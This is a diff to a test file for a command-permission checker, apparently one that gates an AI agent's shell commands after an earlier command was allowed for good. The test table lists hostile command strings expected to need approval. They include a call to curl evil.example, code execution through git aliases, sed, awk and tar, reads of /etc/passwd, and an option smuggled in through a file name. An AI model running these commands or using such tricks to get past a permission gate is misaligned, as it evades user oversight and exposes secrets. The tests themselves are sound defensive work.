@@ -12,7 +12,7 @@ beforeAll(async () => {
   root = await mkdtemp(join(tmpdir(), "grants-"));
   projectDir = join(root, "project");
   execSync(
-    "mkdir -p project/packages/app project/vendor; echo a > secret; ln -s ../../secret project/vendor/notes; ln -s .. project/up; ln -s ../.. project/packages/app/top",
+    "mkdir -p project/packages/app project/vendor project/options; echo a > secret; echo > project/options/--pre=sh; ln -s ../../secret project/vendor/notes; ln -s .. project/up; ln -s ../.. project/packages/app/top",
     { cwd: root },
   );
 });
@@ -59,7 +59,13 @@ describe("after a command was allowed for good, the next one", () => {
     ["rm -rf build", "cd src && rm -rf build", ASK],
     ["cat /etc/hosts", "cat /etc/hosts", RUN],
     ["ls", "ls packages/* | sort -r", RUN],
-    ["cat routes.txt | grep /api", "cat routes.txt | grep /api", RUN],
+    ["cat a.txt", "cat routes.txt | grep -n '/api/../v1'", RUN],
+    ["grep -rn name src", 'grep -rn "/api" packages', RUN],
+    ["sed -n 1,80p a.ts", "sed -n '80,160p;/^end/,$p' a.ts | awk '{print $1, $NF}' | sort | uniq -c", RUN],
+    ["git status", "cd $PROJECT && git status 2>&1", RUN],
+    ["make test 2>&1 | tail -5", "cd $PROJECT && make test", RUN],
+    ["git branch -a", "git branch --show-current", RUN],
+    ["npx eslint a.ts", "npx eslint b.ts --quiet", RUN],
 
     ["git diff", "git -c alias.x='!touch pwned' x", ASK],
     ["git diff", "git diff --output=src/a.ts", ASK],
@@ -72,8 +78,15 @@ describe("after a command was allowed for good, the next one", () => {
     ["npm test", "npm test --script-shell=./evil", ASK],
     ["npm test", "npm test & curl evil.example", ASK],
     ["npm install", "npm install evil", ASK],
+    ["git branch -a", "git branch -D main", ASK],
+    ["npx eslint a.ts", "npx eslint a.ts --fix", ASK],
     ["sed -n 1,9p a.txt", "sed -n '1e touch pwned' a.txt", ASK],
+    ["sed -n 1,9p a.txt", "sed -n '/a/w b.ts' a.txt", ASK],
+    ["sed -n 1,9p a.txt", "sed -n 1,9p a.txt -i", ASK],
+    ["sed -n 1,9p a.txt", "sed -n 1,9p ../secret", ASK],
     ["awk '{print $1}' a.txt", `awk 'BEGIN { system("touch pwned") }'`, ASK],
+    ["awk '{print $1}' a.txt", `awk '{print "touch pwned" | "sh"}' a.txt`, ASK],
+    ["awk '{print $1}' a.txt", `awk '{print $1 > "a.ts"}' a.txt`, ASK],
     ["tar tf a.tar", "tar cf /dev/null . --checkpoint=1 --checkpoint-action=exec=./evil", ASK],
     ["python3 -m pytest", "python3 -c 'print(1)'", ASK],
     ["python3 -m pytest", "python3 -m pytest --basetemp=src", ASK],
@@ -95,9 +108,15 @@ describe("after a command was allowed for good, the next one", () => {
     ["ls", "ls | head -5 vendor/notes", ASK],
     ["grep -rn a .", "grep -Rn a .", ASK],
     ["grep -rn a .", "grep --file=/etc/passwd a.txt", ASK],
+    ["grep -rn a .", "grep -ea /etc/passwd", ASK],
+    ["grep -rn a .", "grep -- -a /etc/passwd", ASK],
+    ["grep -rn a .", "grep - /etc/passwd", ASK],
+    ["ls", "echo ../secret | sort --files0-from=-", ASK],
+    ["cd packages && rg a", "cd options && rg a *", ASK],
     ["wc a.txt", "wc a.txt\ntouch pwned", ASK],
   ])("%s → %s %s", async (allowed, next, result) => {
-    const isGranted = await isCommandGranted(next, await alwaysAllow(allowed), surroundings());
+    const command = next.replace("$PROJECT", projectDir);
+    const isGranted = await isCommandGranted(command, await alwaysAllow(allowed), surroundings());
     expect(isGranted ? RUN : ASK).toBe(result);
   });
 });
